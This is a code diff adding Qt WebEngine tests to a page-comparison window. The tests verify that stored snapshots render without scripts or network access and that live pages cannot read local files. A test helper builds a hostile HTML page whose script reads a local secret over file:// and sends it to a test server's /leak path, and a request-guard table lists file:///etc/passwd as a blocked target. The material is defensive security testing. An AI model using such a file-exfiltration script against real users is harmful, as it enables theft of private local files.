@@ -1,9 +1,14 @@
+#include "DifferencesProbe.h"
 #include "MainWindowFixture.h"
 #include "PageView.h"
+#include "RequestGuard.h"
 #include "TfrmComparison.h"
 #include "VisibleText.h"
+#include "WebViews.h"
 
+#include <QPlainTextEdit>
 #include <QSplitter>
+#include <QWebEnginePage>
 
 namespace zelmox::test {
 namespace {
@@ -29,6 +34,19 @@ protected:
         QSignalSpy loaded(view, &QWebEngineView::loadFinished);
         EXPECT_TRUE(loaded.count() > 0 || loaded.wait(20000));
         return view->url();
+    }
+    // Clicks a view button and waits until its half has loaded what the button shows.
+    void ShowIn(const char* button, PageView* view) {
+        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
+        QTest::mouseClick(Button(button), Qt::LeftButton);
+        EXPECT_TRUE(loaded.wait(20000)) << button;
+    }
+    // The text the view shows, as a reader would copy it.
+    static QString PageText(PageView* view) {
+        auto text = std::make_shared<std::optional<QString>>();
+        view->page()->toPlainText([text](const QString& shown) { *text = shown; });
+        EXPECT_TRUE(QTest::qWaitFor([text] { return text->has_value(); }, 10000));
+        return text->value_or(QString());
     }
 
     TSettings settings = DefaultSettings(paths);
@@ -76,7 +94,7 @@ TEST_F(ComparisonWindowTest, HalvesShowTheSnapshotsThatExistAndThePlaceholderOth
         EXPECT_EQ(comparison->LeftFile(), before ? Snapshot(watch, "_b") : "");
         EXPECT_EQ(Button("sbSaveLeft")->isEnabled(), before);
         if (!before) {
-            EXPECT_EQ(Loaded(comparison->LeftView()), QUrl(PageView::PlaceholderPage));
+            EXPECT_EQ(Loaded(comparison->LeftView()), QUrl(PlaceholderPage));
         }
         // A missing original: the placeholder, its view button down, Save off.
         QTest::mouseClick(Button("sbROriginal"), Qt::LeftButton);
@@ -157,6 +175,143 @@ TEST_F(ComparisonWindowTest, ResizingKeepsTheHalvesEqual) {
         QCoreApplication::processEvents();
         EXPECT_EQ(splitter->sizes(), (QList<int>{left, width - 4 - left})) << width;
     }
+}
+
+// A page that, given the chance, runs a script that marks the page, reads a local file and sends
+// what it read away; and that loads a picture from the test server.
+std::string PryingPage(const std::string& secret, const std::string& server) {
+    return "<html><body><p id=\"state\">untouched</p><p id=\"read\"></p><img src=\"" + server +
+           "/pic.png\"><script>"
+           "document.getElementById('state').textContent = 'script ran';"
+           "const show = t => { document.getElementById('read').textContent += t + ';'; };"
+           "try { const x = new XMLHttpRequest(); x.open('GET', 'file://" +
+           secret +
+           "', false); x.send(); show('xhr ' + x.responseText);"
+           " fetch('" +
+           server +
+           "/leak?' + encodeURIComponent(x.responseText)); } catch (e) { show('xhr refused'); }"
+           "fetch('file://" +
+           secret +
+           "').then(r => r.text()).then(t => show('fetch ' + t), () => show('fetch refused'))"
+           ".finally(() => show('done'));"
+           "</script></body></html>";
+}
+
+TEST_F(ComparisonWindowTest, ALocalFileShowsWithoutScriptsOtherFilesOrNetwork) {
+    const std::string secret = dir.File("secret.txt");
+    WriteFile(secret, "the secret");
+    const std::string page = dir.File("page.html");
+    WriteFile(page, PryingPage(secret, server.Url("")));
+    const TWatch watch = Watch(page);
+    WriteSnapshot(watch, "_a", ReadWholeFile(page));
+    Open(watch);
+    PageView* view = comparison->RightView();
+    const auto expectUntouched = [view](const char* shown) {
+        const QString text = PageText(view);
+        EXPECT_TRUE(text.contains("untouched")) << shown << ": " << text.toStdString();
+        EXPECT_FALSE(text.contains("script ran")) << shown;
+        EXPECT_FALSE(text.contains("the secret")) << shown;
+    };
+    Loaded(view);
+    expectUntouched("the stored copy");
+    ShowIn("sbRLive", view);
+    expectUntouched("the file as it is now");
+    EXPECT_EQ(server.Hits("/pic.png"), 0);
+    EXPECT_EQ(server.Hits("/leak"), 0);
+}
+
+TEST_F(ComparisonWindowTest, ALivePageRunsScriptsButReadsNoLocalFile) {
+    const std::string secret = dir.File("secret.txt");
+    WriteFile(secret, "the secret");
+    server.SetBody("/live", PryingPage(secret, server.Url("")));
+    const TWatch watch = Watch(server.Url("/live"));
+    WriteSnapshot(watch, "_a", "stored copy");
+    Open(watch);
+    ShowIn("sbRLive", comparison->RightView());
+    QString text;
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return (text = PageText(comparison->RightView())).contains("done"); }, 20000))
+        << text.toStdString();
+    EXPECT_TRUE(text.contains("script ran"));
+    EXPECT_TRUE(text.contains("xhr refused")) << text.toStdString();
+    EXPECT_TRUE(text.contains("fetch refused")) << text.toStdString();
+    EXPECT_FALSE(text.contains("the secret"));
+    EXPECT_EQ(server.Hits("/pic.png"), 1);
+}
+
+TEST(RequestGuardTest, RequestsReachNoLocalFileAndStoredCopiesOnlyFromTheirOwnPages) {
+    const QUrl stored("zelmox-snapshot:abc_a.html");
+    const QUrl web("http://host/page");
+    const QUrl placeholder(PlaceholderPage);
+    const struct {
+        QUrl url;
+        QUrl firstParty;
+        bool network;
+        bool allowed;
+    } cases[] = {
+        {QUrl("file:///etc/passwd"), stored, true, false},
+        {QUrl("file:///etc/passwd"), web, true, false},
+        {QUrl("FILE:///etc/passwd"), QUrl("file:///home/page.html"), true, false},
+        {QUrl("ftp://host/file"), web, true, false},
+        {web, stored, true, true},
+        {QUrl("https://host/pic.png"), stored, true, true},
+        {QUrl("wss://host/socket"), web, true, true},
+        // The views of a local file's watch reach no network.
+        {web, stored, false, false},
+        {QUrl("ws://127.0.0.1/socket"), stored, false, false},
+        {stored, stored, false, true},
+        // A live page reaches no stored copy and no bundled page.
+        {stored, web, true, false},
+        {placeholder, web, true, false},
+        {placeholder, placeholder, true, true},
+        {QUrl("data:text/plain,x"), stored, false, true},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(RequestGuard::Allows(c.url, c.firstParty, c.network), c.allowed)
+            << c.url.toString().toStdString() << " from " << c.firstParty.toString().toStdString();
+    }
+}
+
+TEST_F(ComparisonWindowTest, LiveFetchesThePageAnewEveryTime) {
+    // A page that any cache would keep for an hour.
+    LocalHttpServer cached;
+    std::atomic<int> hits{0};
+    cached.Server().Get("/page", [&hits](const httplib::Request&, httplib::Response& response) {
+        ++hits;
+        response.set_header("Cache-Control", "max-age=3600");
+        response.set_content("<p>visit " + std::to_string(hits.load()) + "</p>", "text/html");
+    });
+    ASSERT_TRUE(cached.Start());
+    Open(Watch(cached.Url("/page")));
+    PageView* view = comparison->RightView();
+    Loaded(view);
+    for (const char* button : {"sbRLive", "sbRBefore", "sbRLive"}) {
+        ShowIn(button, view);
+    }
+    EXPECT_EQ(hits, 2);
+    EXPECT_TRUE(PageText(view).contains("visit 2"));
+}
+
+TEST_F(ComparisonWindowTest, APlainTextFileKeepsItsLines) {
+    const std::string list = dir.File("list.txt");
+    WriteFile(list, "Shopping list\r\nmilk\r\n<b>bread</b>\r\n");
+    const TWatch watch = Watch(list);
+    WriteSnapshot(watch, "_b", "Shopping list\r\nmilk\r\n");
+    WriteSnapshot(watch, "_a", "Shopping list\r\nmilk\r\nbread\r\neggs\r\n");
+    Open(watch);
+    EXPECT_TRUE(comparison->RightFile().ends_with(".html"));
+    Loaded(comparison->RightView());
+    EXPECT_EQ(PageText(comparison->RightView()).trimmed(), "Shopping list\nmilk\nbread\neggs");
+    ShowIn("sbRLive", comparison->RightView());
+    EXPECT_EQ(PageText(comparison->RightView()).trimmed(), "Shopping list\nmilk\n<b>bread</b>");
+
+    ShowIn("sbRAfter", comparison->RightView());
+    QString compared;
+    OnDifferencesWindow([&compared](TfrmDifferences& window) {
+        compared = window.findChild<QPlainTextEdit*>("memoDifferences")->toPlainText();
+    });
+    QTest::mouseClick(Button("sbDifferences"), Qt::LeftButton);
+    EXPECT_EQ(compared, "Shopping list\nmilk\nbread\neggs");
 }
 
 } // namespace
